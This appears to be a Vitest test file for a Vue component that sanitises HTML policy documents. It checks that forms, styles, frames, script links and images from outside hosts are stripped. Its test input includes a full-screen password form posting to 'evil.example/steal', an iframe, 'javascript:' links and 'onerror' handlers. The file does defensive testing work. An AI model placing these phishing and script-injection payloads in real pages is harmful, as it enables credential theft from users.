import { afterEach, describe, expect, it, vi } from 'vitest';
import { mount } from '@vue/test-utils';

// The two server hosts apart, and neither of them the host the tests run on.
vi.mock('@/platform/hosts', () => ({ mainOrigin: 'http://main.example:6244', workersOrigin: 'http://workers.example:6244' }));

import PolicyDocument from './PolicyDocument.vue';

// A document built to take the screen over: a fixed full-screen form that posts a password
// elsewhere, style of its own, frames and objects, links that would replace the app.
const HOSTILE = `
<style>.pd-close{display:none}</style>
<link rel="stylesheet" href="http://evil.example/x.css">
<form action="http://evil.example/steal" method="post" style="position:fixed;inset:0;z-index:99999">
  <label>请重新输入密码<input type="password" name="pw"></label>
  <select name="s"><option>一</option></select><textarea name="t"></textarea>
  <button type="submit" formaction="http://evil.example/b">确定</button>
</form>
<p class="van-overlay" id="app" style="position:fixed">正文<b>加粗</b></p>
<iframe src="http://evil.example/"></iframe><object data="x.swf"></object><embed src="y.swf">
<a href="http://gov.example/doc" target="_self">政策原文</a>
<a href="javascript:alert(1)">脚本</a><a href="/pages/login/login">站内</a><a href="#top">锚点</a>
<img src="http://main.example:6244/upload/a.png" onerror="alert(1)">`;

function render(content: string) {
  return mount(PolicyDocument, { props: { show: true, title: '文件', content } });
}

describe('a policy document', () => {
  afterEach(() => vi.restoreAllMocks());

  it('keeps its text and pictures but no form, control, style, frame or object', () => {
    const body = render(HOSTILE).find('.pd-content').element;
    for (const tag of ['style', 'link', 'form', 'input', 'select', 'option', 'textarea', 'button', 'iframe', 'object', 'embed']) {
      expect(body.querySelectorAll(tag)).toHaveLength(0);
    }
    expect(body.querySelectorAll('[style], [class], [id], [name], [onerror], [formaction]')).toHaveLength(0);
    expect(body.textContent).toContain('请重新输入密码');
    expect(body.querySelector('b')?.textContent).toBe('加粗');
    expect(body.querySelector('img')?.getAttribute('src')).toBe('http://main.example:6244/upload/a.png');
  });

  it('keeps only web links, each opening a new browsing context', () => {
    const links = [...render(HOSTILE).find('.pd-content').element.querySelectorAll('a')];
    expect(links.map((a) => [a.textContent, a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
      ['政策原文', 'http://gov.example/doc', '_blank', 'noopener noreferrer'],
      ['脚本', null, null, null],
      ['站内', null, null, null],
      ['锚点', null, null, null],
    ]);
  });

  it('a tapped link never navigates the app: a web link goes to a new window', async () => {
    const opened = vi.spyOn(window, 'open').mockReturnValue(null);
    const doc = render('<a href="http://gov.example/doc"><span>政策原文</span></a><a>无地址</a>');
    const [web, bare] = doc.findAll('.pd-content a');
    const tap = new MouseEvent('click', { bubbles: true, cancelable: true });
    web!.find('span').element.dispatchEvent(tap);
    expect(tap.defaultPrevented).toBe(true);
    expect(opened).toHaveBeenCalledWith('http://gov.example/doc', '_blank', 'noopener,noreferrer');
    await bare!.trigger('click');
    expect(opened).toHaveBeenCalledTimes(1);
  });

  const OUTSIDE = 'http://127.0.0.99';
  it.each<[string, string, string]>([
    ['a picture elsewhere goes', `<p>正文</p><img src="${OUTSIDE}/track.png" alt="">`, '<p>正文</p>'],
    ['so does one without a scheme', `<img src="//127.0.0.99/t.png">`, ''],
    ['or on another port of the main host', '<img src="http://main.example:6245/a.png">', ''],
    ['or under another scheme', '<img src="https://main.example:6244/a.png">', ''],
    ['or behind a user name that reads like the host', `<img src="http://main.example:6244@127.0.0.99/a.png">`, ''],
    ['or in a blob', '<img src="blob:http://main.example:6244/1">', ''],
    ['or written as <image>', `<image src="${OUTSIDE}/t.png">`, ''],
    ['a picture on the main host stays', '<img src="http://main.example:6244/a.png" alt="图">', '<img src="http://main.example:6244/a.png" alt="图">'],
    ['a picture on the workers host stays', '<img src="http://workers.example:6244/a.png">', '<img src="http://workers.example:6244/a.png">'],
    ['a path is one on the main host', '<img src="/upload/a.png"><img src="b.png">', '<img src="http://main.example:6244/upload/a.png"><img src="http://main.example:6244/b.png">'],
    ['a picture inline stays', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['a srcset goes, the src stays', `<img srcset="${OUTSIDE}/a.png 2x" src="/a.png">`, '<img src="http://main.example:6244/a.png">'],
    ['a picture\'s sources go, its img stays', `<picture><source srcset="${OUTSIDE}/a.webp"><img src="/a.png"></picture>`, '<picture><img src="http://main.example:6244/a.png"></picture>'],
    [
      'a film elsewhere keeps nothing that loads',
      `<video poster="${OUTSIDE}/p.png" src="${OUTSIDE}/v.mp4" controls><source src="${OUTSIDE}/v.webm"><track src="${OUTSIDE}/t.vtt" default></video><audio src="${OUTSIDE}/a.mp3"></audio>`,
      '<video controls=""></video><audio></audio>',
    ],
    [
      'a film on the main host stays',
      '<video src="/v.mp4" poster="/p.png"><source src="/v.webm"></video>',
      '<video src="http://main.example:6244/v.mp4" poster="http://main.example:6244/p.png"><source src="http://main.example:6244/v.webm"></video>',
    ],
    [
      'a table background elsewhere goes',
      `<table background="${OUTSIDE}/b.png"><tbody><tr><td background="${OUTSIDE}/c.png">表</td></tr></tbody></table>`,
      '<table><tbody><tr><td>表</td></tr></tbody></table>',
    ],
    ['a style\'s url goes with the style', `<p style="background:url(${OUTSIDE}/u.png)">文</p>`, '<p>文</p>'],
    ['an image button goes', `<input type="image" src="${OUTSIDE}/i.png">`, ''],
    ['SVG images go', `<svg><image href="${OUTSIDE}/s.png"></image><image xlink:href="${OUTSIDE}/s.png"></image></svg>`, ''],
  ])('loads from the app\'s own hosts only: %s', (_, content, shown) => {
    expect(render(content).find('.pd-content').element.innerHTML).toBe(shown);
  });
});
